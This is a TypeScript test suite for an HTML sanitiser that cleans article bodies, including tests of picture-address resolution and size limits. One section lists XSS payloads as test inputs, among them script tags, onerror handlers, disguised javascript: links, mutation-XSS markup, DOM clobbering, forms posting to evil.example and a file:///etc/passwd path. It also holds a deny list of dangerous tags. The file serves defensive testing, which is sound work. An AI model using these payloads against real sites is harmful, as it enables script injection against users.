// @vitest-environment jsdom
// DOMPurify needs a real DOM: this file runs in jsdom.

import { describe, expect, it } from 'vitest';
import {
  articlePictureAddress,
  articleSanitiser,
  beforeParsing,
  MAX_ARTICLE_DEPTH,
  MAX_ARTICLE_LENGTH,
  PICTURE_ATTRIBUTE,
  type PictureOrigins,
} from './article-html';

const APP = 'http://127.0.0.1:8100/tab/study/7';
const SAME_ORIGIN: PictureOrigins = { HOST: '/host1/upload/', HOSTtwo: '/api/upload/' };
/**
 * One sanitiser serves the whole suite. It keeps nothing from one body to the next, so the order
 * of the tests does not matter.
 */
const sanitiser = articleSanitiser(window, (src) => articlePictureAddress(src, SAME_ORIGIN, APP));
const sanitise = (html: string) => sanitiser(html).html;

/** The sanitised body as the page would hold it. */
function shown(html: string): HTMLElement {
  // The result is parsed a second time here, as a page would do with it, so markup that changes
  // meaning on reparsing is judged in its final form. The holder is never attached to the
  // document.
  const holder = document.createElement('div');
  holder.innerHTML = sanitise(html);
  return holder;
}

/**
 * Written out by hand rather than derived from the allow-list, so that adding one of these tags to
 * the list makes the tests fail.
 */
const NEVER_TAGS = [
  'script',
  'style',
  'iframe',
  'frame',
  'object',
  'embed',
  'svg',
  'math',
  'form',
  'input',
  'button',
  'textarea',
  'select',
  'base',
  'meta',
  'link',
  'video',
  'audio',
  'source',
  'details',
  'template',
  'noscript',
];

/** Whatever the body held: nothing that runs, submits, embeds, restyles or names itself survives. */
function expectInert(holder: HTMLElement): void {
  for (const tag of NEVER_TAGS) expect(holder.querySelector(tag), `<${tag}> survived`).toBeNull();
  for (const el of holder.querySelectorAll('*')) {
    for (const { name, value } of el.attributes) {
      // "on" and "xlink:" match as prefixes, while the names ending in "$" must match whole:
      // "srcset" is refused but "src" is left for the checks below.
      expect(name, `${el.tagName} kept ${name}="${value}"`).not.toMatch(/^(on|style$|id$|name$|class$|srcset$|formaction$|xlink:)/i);
    }
  }
  // A refused link keeps its text but loses its href, so whatever href is still there must be an
  // absolute web address.
  for (const link of holder.querySelectorAll('[href]')) expect(link.getAttribute('href')).toMatch(/^https?:\/\//);
  // Only inline raster data may stay in src, because the browser loads a src by itself; file host
  // pictures must wait in the picture attribute.
  for (const picture of holder.querySelectorAll('[src]'))
    expect(picture.getAttribute('src')).toMatch(/^data:image\/(png|jpeg|gif|webp);base64,/);
  // With SAME_ORIGIN both folders lie on the app's own origin, so one pattern covers pictures from
  // either host.
  for (const picture of holder.querySelectorAll(`[${PICTURE_ATTRIBUTE}]`)) {
    expect(picture.getAttribute(PICTURE_ATTRIBUTE)).toMatch(/^http:\/\/127\.0\.0\.1:8100\//);
  }
}

describe('article bodies from a hostile server', () => {
  // The third value is the readable text that must remain, so a sanitiser that simply emptied the
  // body would fail too. Character references are decoded by the parser before links are judged:
  // "&#58;" is already a colon by then, and the address fails for not starting with http(s).
  it.each([
    ['a script', '<p>安全</p><script>window.pwned = 1</script>', '安全'],
    ['a picture whose error runs code', '<img src=x onerror="window.pwned=1"><p>安全</p>', '安全'],
    ['a javascript: link', '<a href="javascript:window.pwned=1">点此</a>', '点此'],
    [
      'a javascript: link, disguised',
      '<a href="  JaVaScRiPt&#58;window.pwned=1">点此</a><a href="java&#x09;script:x">再点</a>',
      '点此再点',
    ],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点此</a>', '点此'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">点此</a>', '点此'],
    ['an iframe', '<iframe src="https://evil.example/" srcdoc="<script>parent.pwned=1</script>"></iframe><p>正文</p>', '正文'],
    ['an svg that runs on load', '<svg onload="window.pwned=1"><circle r="4"/></svg><p>正文</p>', '正文'],
    ['a style that hides the page', '<style>body { display: none }</style><p>正文</p>', '正文'],
    ['a cover over the screen', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">假通知</div>', '假通知'],
    [
      'a form that posts elsewhere',
      '<form action="https://evil.example/"><input name="pwd"><button formaction="https://evil.example/">提交</button></form>',
      '提交',
    ],
    ['an object and an embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">正文', '正文'],
    [
      'a base, a meta refresh and a stylesheet',
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css">正文',
      '正文',
    ],
    ['a foreign tracking picture', '<img src="https://evil.example/track.png" alt="x">正文', '正文'],
    ['an inline SVG picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">正文', '正文'],
    ['a picture with a srcset', '<img src="study/a.png" srcset="https://evil.example/a.png 2x">正文', '正文'],
    ['a video and a source that errs', '<video><source onerror="window.pwned=1"></video>正文', '正文'],
    ['details that run when opened', '<details open ontoggle="window.pwned=1"><summary>摘要</summary></details>正文', '摘要正文'],
    [
      'names that clobber the page',
      '<p id="location" name="cookie" class="ion-page">正文</p><img name="getElementById" src="study/a.png">',
      '正文',
    ],
    ['markup that mutates when parsed again', '<math><mtext><table><mglyph><style><img src=x onerror="window.pwned=1">', ''],
    ['a noscript trick', '<noscript><p title="</noscript><img src=x onerror=window.pwned=1>">', ''],
    ['a template', '<template><script>window.pwned=1</script></template>正文', '正文'],
    [
      'handlers after a slash and in capitals',
      '<img src="study/a.png"/onerror=window.pwned=1><p ONCLICK="window.pwned=1">正文</p>',
      '正文',
    ],
    ['a handler with its value quoted oddly', '<p onmouseover = \'window.pwned=1\' title="x onclick=y">正文</p>', '正文'],
  ])('%s: nothing executable survives', (_, html, text) => {
    const holder = shown(html);
    expectInert(holder);
    // Whitespace is stripped because only the surviving words matter, not the gaps that removed
    // elements leave.
    expect(holder.textContent?.replace(/\s+/g, '')).toBe(text);
  });
});

describe('the markup of an article', () => {
  it('keeps headings, paragraphs, lists, tables and emphasis as they are', () => {
    // The input is already in the form the parser writes back (explicit tbody, double quotes, bare
    // <hr>), which is what allows an exact comparison. Leaving out tbody, for instance, would make
    // the output differ.
    const html =
      '<h2>一、总则</h2><p>为加强<strong>施工现场</strong>安全管理，<em>特制定</em>本规定。</p>' +
      '<ol start="2"><li>进场教育</li><li>班前讲话</li></ol><ul><li>安全帽</li></ul>' +
      '<table><caption>检查表</caption><thead><tr><th scope="col">项目</th><th colspan="2">结果</th></tr></thead>' +
      '<tbody><tr><td rowspan="2">脚手架</td><td>合格</td><td>—</td></tr></tbody></table><blockquote>安全第一</blockquote><hr>';
    expect(sanitise(html)).toBe(html);
  });

  it('keeps text that merely mentions a handler', () => {
    // Handlers are renamed only inside a tag and only when "=" follows the name. "on safety" has
    // no "=" after it, and "onerror=1" stands in the text between tags.
    expect(sanitise('<p title="notes on safety">写 onerror=1 不会执行</p>')).toBe('<p title="notes on safety">写 onerror=1 不会执行</p>');
  });

  it('opens links outside the app, and drops those that are no web address', () => {
    // target and rel are not on the attribute allow-list; they survive because the hook adds them
    // after DOMPurify has filtered the attributes.
    expect(sanitise('<a href="https://www.mohurd.gov.cn/">住建部</a>')).toBe(
      '<a href="https://www.mohurd.gov.cn/" target="_blank" rel="noopener noreferrer">住建部</a>',
    );
    // The article's own target="_self" goes with the filter, and a link without a web address gets
    // no new one.
    expect(sanitise('<a href="/tab/account" target="_self">我的</a><a href="mailto:a@b.cn">信</a>')).toBe('<a>我的</a><a>信</a>');
  });

  it('leaves the pictures of the file hosts to be fetched, and inline raster pictures as they are', () => {
    const png = 'data:image/png;base64,iVBORw0KGgo=';
    // One picture for each route: a path relative to HOST, an absolute address in the HOSTtwo
    // folder, and inline data that needs no fetching.
    const holder = shown(
      `<img src="study/helmet.svg" alt="安全帽"><img src="http://127.0.0.1:8100/api/upload/a.png"><img src="${png}" alt="点">`,
    );
    const pictures = [...holder.querySelectorAll('img')].map((img) => [
      img.getAttribute('src'),
      img.getAttribute(PICTURE_ATTRIBUTE),
      img.alt,
    ]);
    // Either src or the picture attribute is set, not both. The attribute outlives the ban on data
    // attributes because the hook sets it after filtering.
    expect(pictures).toEqual([
      [null, 'http://127.0.0.1:8100/host1/upload/study/helmet.svg', '安全帽'],
      [null, 'http://127.0.0.1:8100/api/upload/a.png', ''],
      [png, null, '点'],
    ]);
  });
});

describe('where an article picture may come from', () => {
  const PHONE: PictureOrigins = {
    HOST: 'https://files.example.cn/upload/',
    HOSTtwo: 'https://files2.example.cn/upload/',
  };
  // Addresses are compared after URL resolution: "../../api/x.png" under /host1/upload/ becomes
  // /api/x.png, outside both folders, and "%2e%2e" resolves just like "..". The folder keeps its
  // final "/", so /host1/uploads/ does not match /host1/upload/. The extension is tested on the
  // path alone and in either case, which is why "a.JPG?v=2" passes.
  it.each([
    ['a path on the first file host', 'study/a.png', SAME_ORIGIN, APP, 'http://127.0.0.1:8100/host1/upload/study/a.png'],
    [
      'a path on the first file host, from a phone',
      'study/a.png',
      PHONE,
      'capacitor://localhost/tab/study/1',
      'https://files.example.cn/upload/study/a.png',
    ],
    [
      'the second file host',
      'https://files2.example.cn/upload/b.jpg',
      PHONE,
      'https://localhost/',
      'https://files2.example.cn/upload/b.jpg',
    ],
    [
      "the server's own origin, outside the file hosts' folders",
      'https://platform.example.cn/img/c.png',
      PHONE,
      'https://localhost/',
      undefined,
    ],
    [
      'a picture of the first file host outside its folder',
      'https://files.example.cn/avatar/c.png',
      PHONE,
      'https://localhost/',
      undefined,
    ],
    ["the app's own origin, outside the file hosts' folders", '/api/GetUserPhoto.png', SAME_ORIGIN, APP, undefined],
    ['a path that climbs out of the folder', '../../api/x.png', SAME_ORIGIN, APP, undefined],
    ['a path that climbs out of the folder, escaped', '%2e%2e/%2e%2e/api/x.png', SAME_ORIGIN, APP, undefined],
    ['a folder whose name starts like the host folder', 'http://127.0.0.1:8100/host1/uploads/x.png', SAME_ORIGIN, APP, undefined],
    ['a path that climbs and comes back', 'study/../a.png', SAME_ORIGIN, APP, 'http://127.0.0.1:8100/host1/upload/a.png'],
    ["the second file host, on the app's origin", '/api/upload/b.png', SAME_ORIGIN, APP, 'http://127.0.0.1:8100/api/upload/b.png'],
    ['a foreign address', 'https://evil.example/t.png', PHONE, 'https://localhost/', undefined],
    ['a protocol-relative foreign address', '//evil.example/t.png', PHONE, 'https://localhost/', undefined],
    ['another port of the same host', 'http://127.0.0.1:9999/x.png', SAME_ORIGIN, APP, undefined],
    ['a script address', 'javascript:alert(1)', SAME_ORIGIN, APP, undefined],
    ['a name that is no picture file', 'x', SAME_ORIGIN, APP, undefined],
    ['a page of the file host', 'study/a.html', SAME_ORIGIN, APP, undefined],
    ['a picture with a query', 'study/a.JPG?v=2', SAME_ORIGIN, APP, 'http://127.0.0.1:8100/host1/upload/study/a.JPG?v=2'],
    ['a file address', 'file:///etc/passwd', SAME_ORIGIN, APP, undefined],
  ])('%s', (_, src, origins, base, expected) => {
    expect(articlePictureAddress(src, origins, base)).toBe(expected);
  });
});

/** How deeply the elements of `holder` nest, `holder` itself not counted. */
function depthOf(holder: Element): number {
  let deepest = 0;
  for (const el of holder.querySelectorAll('*')) {
    let depth = 0;
    // The element itself counts as one, so a direct child of the holder has depth 1, the same
    // count the sanitiser uses under the body.
    for (let up: Element | null = el; up && up !== holder; up = up.parentElement) depth++;
    deepest = Math.max(deepest, depth);
  }
  return deepest;
}

/**
 * Uses div because the count of written tags includes it; p or li would be skipped there and would
 * close one another when parsed.
 */
const nested = (levels: number, text: string) => `${'<div>'.repeat(levels)}${text}${'</div>'.repeat(levels)}`;

describe('a body too large to show at once', () => {
  it('is cut where it nests too deeply, with everything after that point', () => {
    // Both cuts take part: the count of written tags stops before the 257th open div (64 * 4 = 256
    // are allowed), then the parsed tree is cut at level 65. The closing paragraph comes after the
    // cut and is lost with the deep text.
    const { html, cut } = sanitiser(`<p>开头</p>${nested(5000, '深处')}<p>结尾</p>`);
    expect(cut).toBe(true);
    const holder = document.createElement('div');
    holder.innerHTML = html;
    expect(depthOf(holder)).toBe(MAX_ARTICLE_DEPTH);
    expect(holder.textContent).toBe('开头');
  });

  // The exact border: 64 levels pass whole, while at 65 the innermost div is removed along with
  // its text. Both stay far below the 256 of the rough count, so the cut in the parsed document
  // decides here.
  it.each([
    [MAX_ARTICLE_DEPTH, false, '正文'],
    [MAX_ARTICLE_DEPTH + 1, true, ''],
  ])('nested %i levels deep: cut %s', (levels, cut, text) => {
    const article = sanitiser(nested(levels, '正文'));
    expect(article.cut).toBe(cut);
    expect(article.html.replace(/<\/?div>/g, '')).toBe(text);
  });

  it('is cut after its first MAX_ARTICLE_LENGTH characters', () => {
    const paragraph = `<p>${'施工现场必须按规定设置安全警示标志。'.repeat(100)}</p>`;
    // A paragraph is 18 * 100 + 7 = 1807 characters, so 831 copies make about 1.5 million. The
    // limit falls 729 characters into the 554th copy, in the middle of its text.
    const html = paragraph.repeat(Math.ceil((MAX_ARTICLE_LENGTH * 1.5) / paragraph.length)) + '<p>正文到此结束。</p>';
    const article = sanitiser(html);
    expect(article.cut).toBe(true);
    // The paragraph cut through is closed again.
    expect(article.html.length).toBeLessThanOrEqual(MAX_ARTICLE_LENGTH + '</p>'.length);
    expect(article.html.endsWith('</p>')).toBe(true);
    expect(article.html).not.toContain('正文到此结束');
    expect(article.html.startsWith(paragraph.repeat(10))).toBe(true);
  });

  it('is never cut through a character', () => {
    // The emoji takes two UTF-16 units, the first of them at the last allowed index. Keeping it
    // would leave half a pair, so the cut moves back by one.
    const article = sanitiser(`${'a'.repeat(MAX_ARTICLE_LENGTH - 1)}😀b`);
    expect(article.cut).toBe(true);
    expect(article.html).toBe('a'.repeat(MAX_ARTICLE_LENGTH - 1));
  });

  it('is shown whole up to the limits', () => {
    // Exactly at the limit nothing is cut; the length check lets an equal length through.
    expect(sanitiser('a'.repeat(MAX_ARTICLE_LENGTH)).cut).toBe(false);
    // Paragraphs and list items left open close one another: they never nest.
    const open = sanitiser(`${'<p>段落'.repeat(1000)}<ul>${'<li>条目'.repeat(1000)}</ul>`);
    // If open p and li tags counted as nesting, these 2000 would pass the limit of 256 and the
    // body would be cut.
    expect(open.cut).toBe(false);
    expect((open.html.match(/<p>/g) ?? []).length + (open.html.match(/<li>/g) ?? []).length).toBe(2000);
    expect(sanitiser('<h2>一、总则</h2><ol><li><p><strong>进场教育</strong></p></li></ol>')).toEqual({
      html: '<h2>一、总则</h2><ol><li><p><strong>进场教育</strong></p></li></ol>',
      cut: false,
    });
  });
});

describe('before the body is parsed', () => {
  // Tested on the string step directly, because DOMPurify drops <base> as well and the final
  // output could not show which step removed it. The whole tag goes, so a handler written in it
  // needs no renaming.
  it.each([
    ['a base', '<base href="https://evil.example/">正文', '正文'],
    ['a base in capitals, after a slash', '<BASE/href="https://evil.example/"><p>正文</p>', '<p>正文</p>'],
    ['a base with a handler', '<base href=x onload=y>正文', '正文'],
  ])('%s is gone', (_, html, left) => {
    expect(beforeParsing(html)).toBe(left);
  });

  it('keeps what merely begins like a base', () => {
    // A space, "/" or ">" must follow "base" for the tag to match, so <basefont> passes this step
    // unchanged, and words outside tags are not looked at.
    expect(beforeParsing('<basefont size=3><p>base 与 <b>basement</b></p>')).toBe('<basefont size=3><p>base 与 <b>basement</b></p>');
  });
});
